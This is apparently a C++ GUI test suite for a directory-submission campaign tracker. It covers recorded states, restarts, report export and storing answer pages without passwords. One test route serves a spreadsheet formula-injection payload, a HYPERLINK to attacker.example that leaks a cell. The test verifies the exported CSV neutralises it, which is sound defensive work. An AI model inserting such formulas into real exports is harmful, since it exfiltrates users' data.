// The campaign record in the real main window: states set by real loads, fills and forms of pages
// served on 127.0.0.1, shown in the list and told to assistive technologies, marked from the
// list's context menu, kept over a restart, Check Sites against local servers, and the report,
// exported from the window and written by `pelterra --report`, read back by Python's csv module.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <sys/wait.h>

#include <algorithm>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <string>

#include "app/main_window.h"
#include "items/item_file.h"
#include "tests/support/dialog_driver.h"
#include "tests/support/gtk_test_support.h"
#include "tests/support/http_server.h"
#include "tests/support/main_window_harness.h"
#include "tests/support/notification_server.h"
#include "tests/support/private_mounts.h"
#include "tests/support/real_input.h"
#include "text/local_time.h"

namespace pelterra::app {
namespace {

namespace fs = std::filesystem;
using campaign::SiteState;
using items::Field;
using test_support::HttpResponse;
using test_support::RunUntil;

// The ten built-in entries come first; with an empty directory they open nothing.
constexpr int kFirstLink = 10;

class CampaignXvfbTest : public ::testing::Test, protected test_support::MainWindowHarness {
 protected:
  CampaignXvfbTest() : server_([this](const std::string& target) { return Answer(target); }) {
    state.active_item[Field::kTitle] = "Sunny Garden";
    WriteFile("aff.txt", "");
  }

  HttpResponse Answer(const std::string& target) {
    if (target == "/form") {
      return {200, "text/html",
              "<html><head><title>Submit</title></head><body><form method='post' "
              "action='/sent'><input name='site_name'><button id='send'>Send</button></form>"
              "</body></html>"};
    }
    if (target == "/sent") {
      return {200, "text/html",
              "<html><head><title>Thanks, \"Sunny Garden\", listed</title></head></html>"};
    }
    // A search box that the page's own script sends as the page loads.
    if (target == "/auto-search") {
      return {200, "text/html",
              "<title>Directory</title><form id='search' action='/results'><input name='q'>"
              "</form><script>addEventListener('load', () => "
              "document.getElementById('search').submit());</script>"};
    }
    if (target.starts_with("/results")) return {200, "text/html", "<title>Results</title>"};
    // A form in a frame of the page.
    if (target == "/framed-form") {
      return {200, "text/html",
              "<title>Framed</title><body style='margin:0'><iframe style='width:400px;"
              "height:200px;border:0' src='/frame-form'></iframe></body>"};
    }
    if (target == "/frame-form") {
      return {200, "text/html",
              "<body style='margin:0'><form action='/frame-sent'><button id='send' "
              "style='width:300px;height:100px'>Send</button></form></body>"};
    }
    if (target.starts_with("/frame-sent")) return {200, "text/html", "<p>sent in the frame</p>"};
    // A form sent with GET: what it holds goes into the address it loads.
    if (target == "/get-form") {
      return {200, "text/html",
              "<title>Submit</title><body style='margin:0'><form action='/send'>"
              "<input name='email'><input type='password' name='password'><button id='send' "
              "style='width:300px;height:100px'>Send</button></form></body>"};
    }
    if (target.starts_with("/send")) {
      // An answer whose title a spreadsheet would run, sending the row elsewhere.
      return {200, "text/html",
              "<title>=HYPERLINK(\"http://attacker.example/?leak=\"&amp;B2,\"Details\")</title>"
              "<p>Pending, reference 4711</p>"};
    }
    // A form whose answer shows the form again, for the fill to write the password into.
    if (target == "/proof-form" || target.starts_with("/proof-sent")) {
      const bool answer = target.starts_with("/proof-sent");
      return {200, "text/html",
              std::string("<title>") + (answer ? "Pending" : "Submit") +
                  "</title><body style='margin:0'>" +
                  (answer ? "<p>Your submission is pending, reference 4711.</p>" : "") +
                  "<form action='/proof-sent'><input name='email'><input type='password' "
                  "name='password'><button id='send' style='width:300px;height:100px'>Send"
                  "</button></form></body>"};
    }
    // An answer larger than what is kept.
    if (target == "/big-form") {
      return {200, "text/html",
              "<title>Submit</title><body style='margin:0'><form method='post' "
              "action='/big-sent'><button id='send' style='width:300px;height:100px'>Send"
              "</button></form></body>"};
    }
    if (target == "/big-sent") {
      return {200, "text/html",
              "<title>Thanks</title><!--" + std::string(21 * 1024 * 1024, 'x') + "-->"};
    }
    if (target == "/gone") return {404, "text/html", "<title>Not here</title>"};
    if (target == "/broken") return {500, "text/html", "<title>Broken</title>"};
    if (target == "/moved") {
      return {301, "text/html", "",
              "Location: http://localhost:" + std::to_string(server_.port()) + "/new\r\n"};
    }
    return {200, "text/html", "<html><head><title>Page</title></head><body>Page</body></html>"};
  }

  std::string Local(const std::string& path) const { return server_.origin() + path; }
  // An address at which nothing answers: the port is closed.
  std::string Refused() const { return "http://127.0.0.1:" + std::to_string(closed_port_) + "/"; }

  campaign::SiteState StateOf(int position) {
    return window().campaign_tracker().BriefOf(position).state;
  }
  // The entry's accessible description, as a screen reader reads it.
  std::string Description(int position) {
    AtkObject* table = Rows().get_accessible()->gobj();
    AtkObject* cell = atk_object_ref_accessible_child(table, position);
    const char* description = cell ? atk_object_get_description(cell) : nullptr;
    std::string text = description ? description : "";
    if (cell) g_object_unref(cell);
    return text;
  }

  // Opens the list's context menu with the secondary button on `position`, and chooses `item`.
  void ChooseFromMenu(int position, const std::string& item) {
    ClickInList(position, 0, GDK_BUTTON_SECONDARY);
    Gtk::Menu& menu = window().campaign_controls().menu();
    ASSERT_TRUE(RunUntil([&] { return menu.get_visible(); }));
    Gtk::Widget* chosen = nullptr;
    for (Gtk::Widget* child : menu.get_children()) {
      if (child->get_name() == item) chosen = child;
    }
    ASSERT_NE(chosen, nullptr) << item;
    ASSERT_TRUE(chosen->is_sensitive()) << item;
    // As a click on the item: it runs, and the menu closes.
    gtk_menu_shell_activate_item(GTK_MENU_SHELL(menu.gobj()), chosen->gobj(), TRUE);
    ASSERT_TRUE(RunUntil([&] { return !menu.get_visible(); }));
  }

  // The rows of the CSV file at `path` as Python's csv module reads them, a row a line, the fields
  // separated by " | ".
  static std::string ReadWithPython(const fs::path& path) {
    const std::string command =
        "python3 -c 'import csv, sys\n"
        "with open(sys.argv[1], newline=\"\", encoding=\"utf-8\") as f:\n"
        "    for row in csv.reader(f, strict=True): print(\" | \".join(row))' '" +
        path.string() + "'";
    std::string rows;
    FILE* pipe = popen(command.c_str(), "r");
    if (!pipe) return "(python3 did not start)";
    char buffer[4096];
    while (std::fgets(buffer, sizeof buffer, pipe)) rows += buffer;
    return pclose(pipe) == 0 ? rows : "(python3 failed: " + rows + ")";
  }

  // Clicks the element of the page that `locate` finds (a script in the page's document that
  // returns it) with the real pointer, as the user does.
  void ClickInPage(const std::string& locate) {
    const auto xy = RunInPage("const e = (() => {" + locate +
                              "})(); let r = e.getBoundingClientRect(); let x = r.x, y = r.y;"
                              "for (let w = e.ownerDocument.defaultView; w.frameElement; "
                              "w = w.parent) { const f = w.frameElement.getBoundingClientRect(); "
                              "x += f.x; y += f.y; }"
                              "return Math.round(x + r.width / 2) + ',' + "
                              "Math.round(y + r.height / 2);");
    ASSERT_TRUE(xy.has_value());
    const auto comma = xy->find(',');
    ASSERT_NE(comma, std::string::npos) << *xy;
    ASSERT_TRUE(test_support::ClickAt(browser().view(), std::stoi(xy->substr(0, comma)),
                                      std::stoi(xy->substr(comma + 1))));
  }

  bool Requested(const std::string& prefix) const {
    for (const std::string& target : server_.targets()) {
      if (target.starts_with(prefix)) return true;
    }
    return false;
  }

  // The program copied into the program folder, as a user runs it from there.
  fs::path Program() {
    fs::create_directories(program_folder() / "Info");
    const fs::path program = program_folder() / "pelterra";
    if (!fs::exists(program)) fs::copy_file(fs::path(PELTERRA_PROGRAM_DIR) / "pelterra", program);
    return program;
  }

  // `pelterra --report FILE [--program PROGRAM]` with no display: its exit status, and what it said on standard
  // error into `said`.
  int Report(const fs::path& file, std::string& said, const std::string& program = "") {
    test_support::TempFolder out;
    const std::string command = "env -u DISPLAY -u WAYLAND_DISPLAY '" + Program().string() +
                                "' --report '" + file.string() + "'" +
                                (program.empty() ? "" : " --program '" + program + "'") + " 2>'" +
                                (out.path() / "errors").string() + "'";
    const int status = std::system(command.c_str());
    said = out.Read("errors");
    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
  }

  std::vector<std::string> RecordFiles() {
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(program_folder())) {
      if (entry.path().filename().string().starts_with("campaign.sqlite")) {
        names.push_back(entry.path().filename());
      }
    }
    std::sort(names.begin(), names.end());
    return names;
  }

  // Chooses the item titled `title` in the Items dialog, opened from the Information menu, as the
  // user does.
  void ChooseItem(const std::string& title) {
    {
      test_support::DialogDriver driver;
      driver.Then<items::ItemsDialog>([&](items::ItemsDialog& items) {
        for (int position = 0; position < items.ListCount(); ++position) {
          if (items.ListText(position) == title) items.SelectEntry(position);
        }
        items.ok_button().clicked();
      });
      test_support::FindMenuItem(window(), "information-detail")->activate();
    }
    ASSERT_TRUE(RunUntil([&] { return state.active_item[Field::kTitle] == title; }));
  }
  void WriteItem(const std::string& title) {
    items::InfoItem item;
    item[Field::kTitle] = title;
    ASSERT_TRUE(items::WriteStoredItemFile(program_folder() / "Info", title, item, ""));
  }
  std::string Totals() { return window().campaign_tracker().Totals(); }

  test_support::HttpServer server_;
  const int closed_port_ = test_support::ClosedLocalPort();
};

// Each item is a program of its own with its own campaign: a directory submitted for the first
// is still to do for the second, and the list's states, totals and "Continue at" follow the item
// chosen, at once and after a restart; the report has each program's rows.
TEST_F(CampaignXvfbTest, EachItemHasACampaignOfItsOwn) {
  state.active_item = {};
  WriteItem("Alpha Shop");
  WriteItem("Beta Shop");
  StartUp(Local("/form") + "\r\n" + Local("/later") + "\r\n");

  ChooseItem("Alpha Shop");
  completed = 0;
  ClickInList(kFirstLink);
  ASSERT_TRUE(WaitForDocument(Local("/form")));
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink) == SiteState::kFilled; }));
  completed = 0;
  ClickInPage("return document.getElementById('send');");
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink) == SiteState::kSubmitted; }));
  ASSERT_TRUE(WaitForDocument(Local("/sent")));
  EXPECT_EQ(Totals(), "1 of 12 submitted, 0 skipped, 0 dead");

  ChooseItem("Beta Shop");
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kNotVisited);
  EXPECT_EQ(Description(kFirstLink), "Not visited");
  EXPECT_EQ(Totals(), "0 of 12 submitted, 0 skipped, 0 dead");
  EXPECT_EQ(window().campaign_tracker().NextNotDone(0), kFirstLink);
  completed = 0;
  ClickInList(kFirstLink + 1);
  ASSERT_TRUE(WaitForDocument(Local("/later")));
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink + 1) == SiteState::kOpened; }));

  // After a restart no item is in use, and nothing of either campaign shows until one is chosen.
  StartUp();
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kNotVisited);
  EXPECT_EQ(Notice(), std::nullopt);
  ChooseItem("Alpha Shop");
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kSubmitted);
  EXPECT_EQ(StateOf(kFirstLink + 1), SiteState::kNotVisited);
  EXPECT_EQ(Description(kFirstLink),
            "Submitted " + text::LocalTime(window().campaign_tracker().BriefOf(kFirstLink).changed))
      << Description(kFirstLink);
  EXPECT_NE(NoticeButton("Continue at " + Local("/later")), nullptr) << Notice().value_or("");
  ChooseItem("Beta Shop");
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kNotVisited);
  EXPECT_EQ(StateOf(kFirstLink + 1), SiteState::kOpened);
  EXPECT_EQ(Totals(), "0 of 12 submitted, 0 skipped, 0 dead");
  EXPECT_NE(NoticeButton("Continue at " + Local("/form")), nullptr) << Notice().value_or("");

  test_support::TempFolder out;
  std::string said;
  ASSERT_EQ(Report(out.path() / "every.csv", said), 0) << said;
  const std::string every = ReadWithPython(out.path() / "every.csv");
  EXPECT_NE(every.find(Local("/form") + " | " + Local("/form") + " | Submitted | "),
            std::string::npos) << every;
  EXPECT_NE(every.find(" | Alpha Shop | "), std::string::npos) << every;
  EXPECT_NE(every.find(Local("/later") + " | " + Local("/later") + " | Opened | "),
            std::string::npos) << every;
  ASSERT_EQ(Report(out.path() / "beta.csv", said, "Beta Shop"), 0) << said;
  const std::string beta = ReadWithPython(out.path() / "beta.csv");
  EXPECT_EQ(beta.find(" | Submitted | "), std::string::npos) << beta;
  EXPECT_NE(beta.find(" | Opened | "), std::string::npos) << beta;
  EXPECT_EQ(Report(out.path() / "unknown.csv", said, "Gamma Shop"), 1);
  EXPECT_NE(said.find("no item is titled \"Gamma Shop\""), std::string::npos) << said;
  EXPECT_FALSE(fs::exists(out.path() / "unknown.csv"));
}

// Only what the user does counts as a submission: a search box that the page's script sends at
// load, or a form of a frame, leaves the directory to be done. A form sent with GET is recorded
// by its bare address: what the form held, the password among it, never reaches the disk, nor
// the report, whose cells a spreadsheet reads as text.
TEST_F(CampaignXvfbTest, OnlyAFormThatTheUserSendsFromThePageItselfIsASubmission) {
  state.active_item[Field::kContactEmail] = "maria@sunnygarden.example";
  state.active_item[Field::kPassword] = "hunter2";
  StartUp(Local("/auto-search") + "\r\n" + Local("/framed-form") + "\r\n" + Local("/get-form") +
          "\r\n");

  completed = 0;
  ClickInList(kFirstLink);
  ASSERT_TRUE(RunUntil([&] { return Requested("/results"); }));
  ASSERT_TRUE(WaitForPage(Local("/results?q=")));
  test_support::RunFor(std::chrono::milliseconds(300));
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kOpened) << "the page's own search is no submission";

  completed = 0;
  ClickInList(kFirstLink + 1);
  ASSERT_TRUE(WaitForDocument(Local("/framed-form")));
  ASSERT_TRUE(RunUntil([&] {
    return RunInPage("return document.querySelector('iframe').contentDocument"
                     ".getElementById('send') ? 'ready' : '';") == "ready";
  }));
  ClickInPage("return document.querySelector('iframe').contentDocument.getElementById('send');");
  ASSERT_TRUE(RunUntil([&] { return Requested("/frame-sent"); }));
  test_support::RunFor(std::chrono::milliseconds(300));
  EXPECT_NE(StateOf(kFirstLink + 1), SiteState::kSubmitted) << "a frame's form is no submission";

  completed = 0;
  ClickInList(kFirstLink + 2);
  ASSERT_TRUE(WaitForDocument(Local("/get-form")));
  ASSERT_TRUE(RunUntil([&] {
    return RunInPage("return document.querySelector('[name=password]').value;") == "hunter2";
  }));
  completed = 0;
  ClickInPage("return document.getElementById('send');");
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink + 2) == SiteState::kSubmitted; }));
  // The state changes as the form goes; the server may see it a moment later.
  EXPECT_TRUE(RunUntil(
      [&] { return Requested("/send?email=maria%40sunnygarden.example&password=hunter2"); }))
      << testing::PrintToString(server_.targets());
  const auto record = window().campaign_tracker().record().Get(Local("/get-form"));
  ASSERT_TRUE(record.has_value());
  EXPECT_EQ(record->submitted_to, Local("/send"));
  ASSERT_TRUE(RunUntil([&] {
    const auto answered = window().campaign_tracker().record().Get(Local("/get-form"));
    return answered && !answered->answer_title.empty();
  }));
  for (const std::string& name : RecordFiles()) {
    const std::string bytes = ReadFile(name);
    EXPECT_EQ(bytes.find("hunter2"), std::string::npos) << name;
    EXPECT_EQ(bytes.find("sunnygarden.example"), std::string::npos) << name;
  }

  // The report, read by a real spreadsheet (Gnumeric's converter): the answer's title is text
  // there, not a formula that runs.
  test_support::TempFolder out;
  std::string said;
  ASSERT_EQ(Report(out.path() / "report.csv", said), 0) << said;
  const std::string report = out.Read("report.csv");
  EXPECT_EQ(report.find("hunter2"), std::string::npos);
  const std::string convert = "ssconvert --export-type=Gnumeric_stf:stf_csv '" +
                              (out.path() / "report.csv").string() + "' '" +
                              (out.path() / "as-read.csv").string() + "' 2>/dev/null";
  ASSERT_EQ(std::system(convert.c_str()), 0);
  const std::string cells = ReadWithPython(out.path() / "as-read.csv");
  EXPECT_NE(cells.find(" | " + Local("/send") +
                       " | =HYPERLINK(\"http://attacker.example/?leak=\"&B2,\"Details\") | "),
            std::string::npos)
      << cells;
}

// The report reads the record as it lies, while the window writes it, and never replaces what
// is no file of its own to replace: a symbolic link, a named pipe, the program's own files.
TEST_F(CampaignXvfbTest, TheReportCommandOnlyReadsTheRecordAndWritesOnlyItsOwnFile) {
  StartUp(Local("/form") + "\r\n" + Local("/later") + "\r\n");
  ChooseFromMenu(kFirstLink, "mark-skipped");
  const std::vector<std::string> files = RecordFiles();
  ASSERT_FALSE(files.empty());

  test_support::TempFolder out;
  std::string said;
  EXPECT_EQ(Report(out.path() / "report.csv", said), 0) << said;
  EXPECT_NE(out.Read("report.csv").find(Local("/form") + "," + Local("/form") + ",Skipped,"),
            std::string::npos)
      << out.Read("report.csv");
  ChooseFromMenu(kFirstLink + 1, "mark-submitted");
  EXPECT_EQ(Report(out.path() / "report.csv", said), 0) << said;
  EXPECT_EQ(RecordFiles(), files) << "nothing moved aside";
  EXPECT_EQ(StateOf(kFirstLink + 1), SiteState::kSubmitted);

  fs::create_symlink(out.path() / "elsewhere.csv", out.path() / "link.csv");
  EXPECT_EQ(Report(out.path() / "link.csv", said), 1);
  EXPECT_NE(said.find("symbolic link"), std::string::npos) << said;
  EXPECT_TRUE(fs::is_symlink(out.path() / "link.csv"));
  EXPECT_FALSE(fs::exists(out.path() / "elsewhere.csv"));

  ASSERT_EQ(mkfifo((out.path() / "pipe").c_str(), 0600), 0);
  EXPECT_EQ(Report(out.path() / "pipe", said), 1);
  EXPECT_NE(said.find("no regular file"), std::string::npos) << said;

  const std::string links = ReadFile("addedlinks.txt");
  for (const char* own : {"campaign.sqlite", "campaign.sqlite-wal", "addedlinks.txt",
                          "Info/Sunny Garden.txt"}) {
    EXPECT_EQ(Report(program_folder() / own, said), 1) << own;
    EXPECT_NE(said.find("one of Pelterra's own files"), std::string::npos) << said;
  }
  EXPECT_EQ(ReadFile("addedlinks.txt"), links);
  EXPECT_EQ(RecordFiles(), files);

  // A data folder that cannot be written: the record is read as it lies.
  const bool ran = test_support::RunInOwnMounts(
      [&] { return test_support::MountReadOnly(program_folder()); },
      [&] {
        std::string read_only_said;
        EXPECT_EQ(Report(out.path() / "read-only.csv", read_only_said), 0) << read_only_said;
        EXPECT_NE(out.Read("read-only.csv").find(",Submitted,"), std::string::npos);
      });
  if (!ran) GTEST_SKIP() << "no mount namespace may be made here";
}

TEST_F(CampaignXvfbTest, TheUsersWorkSetsEachStateWhichOutlivesARestart) {
  StartUp(Local("/form") + "\r\n" + Refused() + "\r\n" + Local("/later") + "\r\n" +
          Local("/last") + "\r\n");
  EXPECT_EQ(Notice(), std::nullopt) << "nothing to go on with at the first start";
  const fs::path record = program_folder() / "campaign.sqlite";
  EXPECT_FALSE(fs::exists(record)) << "nothing is written before the first change";

  // Opened, filled by the load's fill, then sent through the page's own button.
  completed = 0;
  ClickInList(kFirstLink);
  ASSERT_TRUE(WaitForDocument(Local("/form")));
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink) == SiteState::kFilled; }));
  completed = 0;
  RunInPage("document.getElementById('send').click(); return '';");
  ASSERT_TRUE(WaitForDocument(Local("/sent")));
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink) == SiteState::kSubmitted; }));
  EXPECT_EQ(Description(kFirstLink),
            "Submitted " + text::LocalTime(window().campaign_tracker().BriefOf(kFirstLink).changed))
      << Description(kFirstLink);

  // A load that fails: the program's own page about it counts as no page of the site.
  completed = 0;
  ClickInList(kFirstLink + 1);
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink + 1) == SiteState::kFailed; }));
  ASSERT_TRUE(RunUntil([&] { return completed > 0; }));
  test_support::RunFor(std::chrono::milliseconds(200));
  EXPECT_EQ(StateOf(kFirstLink + 1), SiteState::kFailed);

  // Picked with Ctrl+click, both marked from the context menu of one of them.
  ClickInList(kFirstLink + 1, GDK_CONTROL_MASK);
  ClickInList(kFirstLink + 2, GDK_CONTROL_MASK);
  ChooseFromMenu(kFirstLink + 2, "mark-skipped");
  EXPECT_EQ(StateOf(kFirstLink + 1), SiteState::kSkipped);
  EXPECT_EQ(StateOf(kFirstLink + 2), SiteState::kSkipped);
  EXPECT_EQ(Rows().Selected(), kFirstLink + 1) << "picking selects nothing";
  EXPECT_EQ(window().campaign_tracker().Totals(), "1 of 14 submitted, 2 skipped, 0 dead");

  // Restart: every state is kept, and the window offers to go on at the first entry not done.
  auto sent = window().campaign_tracker().BriefOf(kFirstLink);
  StartUp();
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kSubmitted);
  EXPECT_EQ(window().campaign_tracker().BriefOf(kFirstLink).changed, sent.changed);
  EXPECT_EQ(StateOf(kFirstLink + 2), SiteState::kSkipped);
  ASSERT_NE(NoticeButton("Continue at " + Local("/last")), nullptr) << Notice().value_or("");
  EXPECT_NE(Notice()->find("1 of 14 submitted, 2 skipped, 0 dead"), std::string::npos);
  completed = 0;
  NoticeButton("Continue at " + Local("/last"))->clicked();
  EXPECT_EQ(Rows().Selected(), kFirstLink + 3);
  ASSERT_TRUE(WaitForDocument(Local("/last")));
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink + 3) == SiteState::kOpened; }));

  // The report, exported through the window's file chooser.
  test_support::TempFolder out;
  const fs::path exported = out.path() / "campaign, \"exported\".csv";
  ChooseFromMenu(kFirstLink, "export-report");
  Gtk::FileChooserDialog* chooser = nullptr;
  ASSERT_TRUE(RunUntil([&] {
    for (Gtk::Window* top : Gtk::Window::list_toplevels()) {
      if (auto* dialog = dynamic_cast<Gtk::FileChooserDialog*>(top); dialog && dialog->get_visible())
        chooser = dialog;
    }
    return chooser != nullptr;
  }));
  chooser->set_current_folder(out.path().string());
  chooser->set_current_name(exported.filename().string());
  ASSERT_TRUE(RunUntil([&] { return chooser->get_filename() == exported.string(); }))
      << chooser->get_filename();
  chooser->response(Gtk::RESPONSE_ACCEPT);
  ASSERT_TRUE(RunUntil([&] { return fs::exists(exported); })) << Notice().value_or("");
  const std::string rows = ReadWithPython(exported);
  EXPECT_TRUE(rows.starts_with("Label | Address | State | Time | Submitted to | Answer title | "
                               "Check outcome | Checked | Program | Answer file\n"
                               "associateprograms |  | Not visited"))
      << rows;
  EXPECT_NE(rows.find(Local("/form") + " | " + Local("/form") + " | Submitted | 20"),
            std::string::npos)
      << rows;
  EXPECT_NE(rows.find(" | " + Local("/sent") + " | Thanks, \"Sunny Garden\", listed |  |  |  | "),
            std::string::npos)
      << rows;
  EXPECT_NE(rows.find(Refused() + " | " + Refused() + " | Skipped | 20"), std::string::npos)
      << rows;
  EXPECT_NE(Notice()->find("The report was written to " + exported.string()), std::string::npos);

  // The same report from the command line, with no display at all.
  fs::create_directory(program_folder() / "Info");
  fs::copy_file(fs::path(PELTERRA_PROGRAM_DIR) / "pelterra", program_folder() / "pelterra");
  const fs::path written = out.path() / "from the command line.csv";
  const std::string command = "env -u DISPLAY -u WAYLAND_DISPLAY '" +
                              (program_folder() / "pelterra").string() + "' --report '" +
                              written.string() + "'";
  EXPECT_EQ(std::system(command.c_str()), 0);
  EXPECT_EQ(ReadWithPython(written), rows);
  const std::string failing = "env -u DISPLAY '" + (program_folder() / "pelterra").string() +
                              "' --report '" + (out.path() / "no such folder" / "r.csv").string() +
                              "' 2>'" + (out.path() / "errors").string() + "'";
  EXPECT_NE(std::system(failing.c_str()), 0);
  std::ifstream errors(out.path() / "errors");
  const std::string said((std::istreambuf_iterator<char>(errors)), std::istreambuf_iterator<char>());
  EXPECT_NE(said.find("the report could not be written to"), std::string::npos) << said;
}

// An added link that an earlier one holds opens the earlier one, as the list's lookup has it;
// the record, the report and Check Sites name the address that opened, never the label.
TEST_F(CampaignXvfbTest, WhatAnEntryOpensIsWhatTheRecordTheReportAndCheckSitesName) {
  StartUp(Local("/submit.php?id=5") + "\r\n" + Local("/submit.php") + "\r\n");
  completed = 0;
  ClickInList(kFirstLink + 1);
  ASSERT_TRUE(WaitForDocument(Local("/submit.php?id=5")));
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink + 1) == SiteState::kOpened; }));
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kOpened) << "both entries open the same address";
  const std::vector<std::string> targets = server_.targets();
  EXPECT_EQ(std::count(targets.begin(), targets.end(), "/submit.php"), 0)
      << testing::PrintToString(targets);
  EXPECT_FALSE(window().campaign_tracker().record().Get(Local("/submit.php")).has_value());

  EXPECT_EQ(window().campaign_tracker().AddressesToCheck(),
            std::vector<std::string>{Local("/submit.php?id=5")});
  ChooseFromMenu(kFirstLink, "check-sites");
  ASSERT_TRUE(RunUntil([&] { return !window().campaign_controls().checking(); }));
  EXPECT_EQ(Notice(), "Check Sites checked 1 site: 0 dead, 0 moved, 0 with server errors. Your "
                      "campaign so far: 0 of 12 submitted, 0 skipped, 0 dead.");

  test_support::TempFolder out;
  std::string said;
  ASSERT_EQ(Report(out.path() / "report.csv", said), 0) << said;
  const std::string rows = ReadWithPython(out.path() / "report.csv");
  EXPECT_NE(rows.find(Local("/submit.php") + " | " + Local("/submit.php?id=5") + " | Opened | "),
            std::string::npos)
      << rows;
}

// The page that answered a submission is kept whole, as proof, in the data folder's answers
// (the user's alone), without the item's password even where the fill wrote it into the form
// that the answer shows again; "Show Answer" shows it as it was, unfilled, "Show History" the
// entry's changes, and the report names its file. A page too large to keep says why.
TEST_F(CampaignXvfbTest, ThePageThatAnsweredIsKeptWithoutThePasswordAsProof) {
  state.active_item[Field::kContactEmail] = "maria@sunnygarden.example";
  state.active_item[Field::kPassword] = "hunter2";
  StartUp(Local("/proof-form") + "\r\n" + Local("/big-form") + "\r\n");
  window().campaign_tracker().UseProgram(state.active_item[Field::kTitle]);  // as activation does
  completed = 0;
  ClickInList(kFirstLink);
  ASSERT_TRUE(WaitForDocument(Local("/proof-form")));
  ASSERT_TRUE(RunUntil([&] {
    return RunInPage("return document.querySelector('[name=password]').value;") == "hunter2";
  }));
  completed = 0;
  ClickInPage("return document.getElementById('send');");
  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink) == SiteState::kSubmitted; }));
  ASSERT_TRUE(RunUntil([&] {
    return RunInPage("return document.querySelector('[name=password]').value;") == "hunter2";
  })) << "the answer shows the form again, and the fill writes the password into it";
  const auto& record = window().campaign_tracker().record();
  ASSERT_TRUE(RunUntil([&] {
    const auto answered = record.Get(Local("/proof-form"));
    return answered && !answered->answer_file.empty();
  }));
  const fs::path kept = record.Get(Local("/proof-form"))->answer_file;
  EXPECT_EQ(kept.parent_path(), program_folder() / "answers");
  EXPECT_TRUE(kept.filename().string().starts_with("Sunny Garden - 127.0.0.1 - 20")) << kept;
  EXPECT_EQ(fs::status(kept.parent_path()).permissions(), fs::perms::owner_all);
  EXPECT_EQ(fs::status(kept).permissions(), fs::perms(0600));
  std::string bytes = ReadFile(fs::relative(kept, program_folder()).string());
  EXPECT_NE(bytes.find("reference 4711"), std::string::npos);
  // Quoted-printable text may break a word over lines; joined, it must not hold it either.
  for (auto at = bytes.find("=\r\n"); at != std::string::npos; at = bytes.find("=\r\n", at)) {
    bytes.erase(at, 3);
  }
  EXPECT_EQ(bytes.find("hunter2"), std::string::npos);

  // Shown as it was kept: not filled.
  completed = 0;
  ChooseFromMenu(kFirstLink, "show-answer");
  gchar* kept_uri = g_filename_to_uri(kept.c_str(), nullptr, nullptr);
  const std::string kept_address = kept_uri;
  g_free(kept_uri);
  ASSERT_TRUE(WaitForDocument(kept_address)) << browser().CurrentAddress();
  EXPECT_EQ(RunInPage("return document.body.innerText.includes('reference 4711') ? 'yes' : '';"),
            "yes");
  test_support::RunFor(std::chrono::milliseconds(300));
  EXPECT_EQ(RunInPage("return document.querySelector('[name=email]').value;"), "");
  EXPECT_EQ(StateOf(kFirstLink), SiteState::kSubmitted);

  ChooseFromMenu(kFirstLink, "show-history");
  HistoryDialog* history = nullptr;
  ASSERT_TRUE(RunUntil([&] {
    for (Gtk::Window* top : Gtk::Window::list_toplevels()) {
      if (auto* dialog = dynamic_cast<HistoryDialog*>(top); dialog && dialog->get_visible()) {
        history = dialog;
      }
    }
    return history != nullptr;
  }));
  std::vector<std::string> changes;
  history->changes().get_model()->foreach_iter([&](const Gtk::TreeModel::iterator& row) {
    Glib::ustring state_name, detail;
    row->get_value(1, state_name);
    row->get_value(2, detail);
    changes.push_back(state_name + " " + detail);
    return false;
  });
  EXPECT_EQ(changes, (std::vector<std::string>{"Submitted " + Local("/proof-sent"), "Filled ",
                                               "Opened "}));
  history->close_button().clicked();

  test_support::TempFolder out;
  std::string said;
  ASSERT_EQ(Report(out.path() / "report.csv", said), 0) << said;
  EXPECT_NE(ReadWithPython(out.path() / "report.csv").find(" | " + kept.string() + "\n"),
            std::string::npos);

  // Too large to keep: the record says why, and nothing is written.
  completed = 0;
  ClickInList(kFirstLink + 1);
  ASSERT_TRUE(WaitForDocument(Local("/big-form")));
  completed = 0;
  ClickInPage("return document.getElementById('send');");
  ASSERT_TRUE(RunUntil(
      [&] {
        const auto answered = record.Get(Local("/big-form"));
        return answered && !answered->answer_note.empty();
      },
      std::chrono::seconds(60)));
  EXPECT_EQ(record.Get(Local("/big-form"))->answer_note, "the page is larger than 20 MB");
  EXPECT_EQ(record.Get(Local("/big-form"))->answer_file, "");
  int files = 0;
  for ([[maybe_unused]] const auto& entry : fs::directory_iterator(kept.parent_path())) ++files;
  EXPECT_EQ(files, 1);
}

// The list from the keyboard: Shift+arrows pick a run from the selected entry, Ctrl+arrows move
// the ring and Ctrl+Space picks the entry it is on, the Menu key's menu acts on the picks; letters
// typed select the next entry whose label starts with them. A right-click shows which entry its
// menu acts on until the menu closes.
TEST_F(CampaignXvfbTest, TheListWorksFromTheKeyboard) {
  StartUp(Local("/one") + "\r\n" + Local("/two") + "\r\n" + Local("/three") + "\r\n");
  // A real click on the entry, which gives the window the keyboard.
  completed = 0;
  const Gdk::Rectangle first = Rows().RowArea(kFirstLink);
  ASSERT_TRUE(test_support::ClickAt(Rows(), 10, first.get_y() + first.get_height() / 2));
  ASSERT_TRUE(WaitForDocument(Local("/one")));
  Rows().grab_focus();
  ASSERT_TRUE(test_support::PressRealKeys("shift+Down shift+Down"));
  ASSERT_TRUE(RunUntil([&] { return Rows().picked().Positions().size() == 3; }));
  EXPECT_EQ(Rows().picked().Positions(), (std::vector<int>{kFirstLink, kFirstLink + 1,
                                                             kFirstLink + 2}));
